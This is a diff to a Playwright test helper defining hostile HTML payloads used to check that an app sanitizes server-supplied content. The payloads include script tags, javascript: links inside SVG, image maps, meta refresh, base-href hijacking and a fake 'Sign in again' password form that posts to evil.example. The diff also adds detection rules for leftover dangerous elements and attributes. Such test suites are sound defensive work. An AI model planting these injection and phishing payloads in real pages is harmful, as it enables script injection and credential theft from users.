@@ -2,7 +2,8 @@ import { Locator, Page, Route, expect } from '@playwright/test';
 import { apiBase } from './helpers';
 
 // HTML that a school server might send, written to take over the app: scripts, handlers,
-// script addresses in every spelling, frames, plug-ins, forms, page-wide tags and overlays.
+// script addresses in every spelling, frames, plug-ins, forms, image maps, page-wide tags and
+// overlays.
 // Every payload that could run sets `window.__pwned` to its own name, so a test that finds
 // it set knows which one got through. The module also carries the watch and the checks that
 // every screen showing server HTML shares; a new screen adds a row to the table of the test.
@@ -13,6 +14,11 @@ export type Proof =
   | 'runs'
   /** It sets `__pwned` when its link is tapped. */
   | 'tap'
+  /**
+   * It takes the app elsewhere: to `https://evil.example/<its name>`, in the page or in a new
+   * one, by itself or when `selector` (a picture, a button) is tapped.
+   */
+  | 'navigates'
   /** Its dangerous element (`selector`) is in the page. */
   | 'element'
   /** An element of it lays itself over the page (a fixed or sticky position). */
@@ -22,7 +28,7 @@ export interface HostilePayload {
   name: string;
   html: string;
   proof: Proof;
-  /** For `element`: what shows the payload is there. */
+  /** For `element`: what shows the payload is there. For `navigates`: what is tapped, if anything. */
   selector?: string;
 }
 
@@ -38,6 +44,23 @@ const scriptLink = (name: string, scheme: string, text: string): HostilePayload 
 
 /** The one web address in the content (the app may open it in the browser): the control that taps work. */
 export const SAFE_LINK = 'https://school.example/safe-link';
+
+/** Where a `navigates` payload takes the app. */
+export const EVIL_ORIGIN = 'https://evil.example';
+const away = (name: string) => `${EVIL_ORIGIN}/${name}`;
+
+/** A picture to tap (a 1 x 1 GIF, drawn at the size its element asks). */
+const PICTURE = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7';
+
+/** A picture whose whole face is a link of an image map, opened as `target` says. */
+const imageMap = (name: string, target = ''): HostilePayload => ({
+  name,
+  html:
+    `<img src="${PICTURE}" width="120" height="40" alt="${name}" usemap="#${name}">` +
+    `<map name="${name}"><area shape="default" href="${away(name)}"${target ? ` target="${target}"` : ''} alt="${name}"></map>`,
+  proof: 'navigates',
+  selector: 'img[usemap]',
+});
 
 export const HOSTILE: HostilePayload[] = [
   { name: 'script', html: `<script>${pwn('script')}</script>`, proof: 'runs' },
@@ -79,6 +102,13 @@ export const HOSTILE: HostilePayload[] = [
     html: `<svg width="90" height="20"><a href="javascript:${pwn('svg-link')}"><text x="0" y="15">svg link</text></a></svg>`,
     proof: 'tap',
   },
+  {
+    name: 'svg-xlink-link',
+    html: `<svg width="90" height="20"><a xlink:href="javascript:${pwn('svg-xlink-link')}"><text x="0" y="15">xlink</text></a></svg>`,
+    proof: 'tap',
+  },
+  imageMap('image-map'),
+  imageMap('image-map-blank', '_blank'),
   {
     // A web address, with a handler: the tap may open the address, the handler must not run.
     name: 'onclick-link',
@@ -122,10 +152,34 @@ export const HOSTILE: HostilePayload[] = [
     selector: 'embed',
   },
   {
-    name: 'form',
-    html: `<form action="https://evil.example/collect" method="post"><input name="password" placeholder="Password"><button>Sign in again</button></form>`,
+    name: 'link-ping',
+    html: `<a class="hostile" href="${SAFE_LINK}" ping="${away('link-ping')}">pinged link</a>`,
     proof: 'element',
-    selector: 'form',
+    selector: 'a[ping]',
+  },
+  {
+    name: 'form',
+    html: `<form action="${away('form')}" method="post"><input name="password" placeholder="Password"><button>Sign in again</button></form>`,
+    proof: 'navigates',
+    selector: 'button',
+  },
+  {
+    name: 'submit-input',
+    html: `<form action="${away('submit-input')}"><input type="submit" value="Send"></form>`,
+    proof: 'navigates',
+    selector: 'input',
+  },
+  {
+    name: 'image-input',
+    html: `<form action="${away('image-input')}"><input type="image" src="${PICTURE}" width="60" height="20" alt="Send"></form>`,
+    proof: 'navigates',
+    selector: 'input',
+  },
+  {
+    name: 'button-formaction',
+    html: `<form action="${SAFE_LINK}"><button formaction="${away('button-formaction')}">send</button></form>`,
+    proof: 'navigates',
+    selector: 'button',
   },
   {
     name: 'formaction',
@@ -135,11 +189,16 @@ export const HOSTILE: HostilePayload[] = [
   },
   {
     name: 'meta-refresh',
-    html: `<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">`,
-    proof: 'element',
-    selector: 'meta[http-equiv]',
+    html: `<meta http-equiv="refresh" content="0;url=${away('meta-refresh')}">`,
+    proof: 'navigates',
   },
-  { name: 'base', html: `<base href="https://evil.example/">`, proof: 'element', selector: 'base' },
+  {
+    // Every relative address of the app would resolve there too.
+    name: 'base',
+    html: `<base href="${EVIL_ORIGIN}/"><a href="base">relative link</a>`,
+    proof: 'navigates',
+    selector: 'a',
+  },
   {
     name: 'style-sheet',
     html: `<style>ion-app{display:none!important}</style><link rel="stylesheet" href="https://evil.example/x.css">`,
@@ -308,9 +367,12 @@ export async function contentSettled(scope: Locator): Promise<void> {
     .evaluate(() => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))));
 }
 
-/** Taps every link inside `scope` (each shown server text), as a parent would, then lets its handlers run. */
+/**
+ * Taps every link and image-map area inside `scope` (each shown server text), as a parent
+ * would, then lets its handlers run.
+ */
 export async function tapEveryLink(scope: Locator): Promise<number> {
-  const links = scope.locator('a');
+  const links = scope.locator('a, area');
   const total = await links.count();
   for (let i = 0; i < total; i++) {
     // A DOM click: some links have no box to tap (inside SVG, inside a clamped title), and a
@@ -333,7 +395,7 @@ export function leftovers(scope: Locator): Promise<string[]> {
     const describe = (element: Element) => `<${element.tagName.toLowerCase()}>`;
     for (const root of roots) {
       for (const element of root.querySelectorAll(
-        'script, iframe, frame, frameset, object, embed, form, input, button, textarea, select, meta, base, link, style',
+        'script, iframe, frame, frameset, object, embed, form, input, button, textarea, select, meta, base, link, style, area',
       )) {
         found.push(`element ${describe(element)}`);
       }
@@ -346,7 +408,7 @@ export function leftovers(scope: Locator): Promise<string[]> {
             .join('')
             .toLowerCase();
           if (name.startsWith('on')) found.push(`handler ${name} on ${describe(element)}`);
-          if (name === 'srcdoc' || name === 'formaction') found.push(`${name} on ${describe(element)}`);
+          if (['srcdoc', 'formaction', 'usemap', 'ping'].includes(name)) found.push(`${name} on ${describe(element)}`);
           if (/(^|:)(href|src|action|data)$/.test(name) && /^(javascript|vbscript|data):/.test(value)) {
             if (!(name === 'src' && element.tagName === 'IMG' && value.startsWith('data:image/'))) {
               found.push(`${name}="${value.slice(0, 30)}" on ${describe(element)}`);
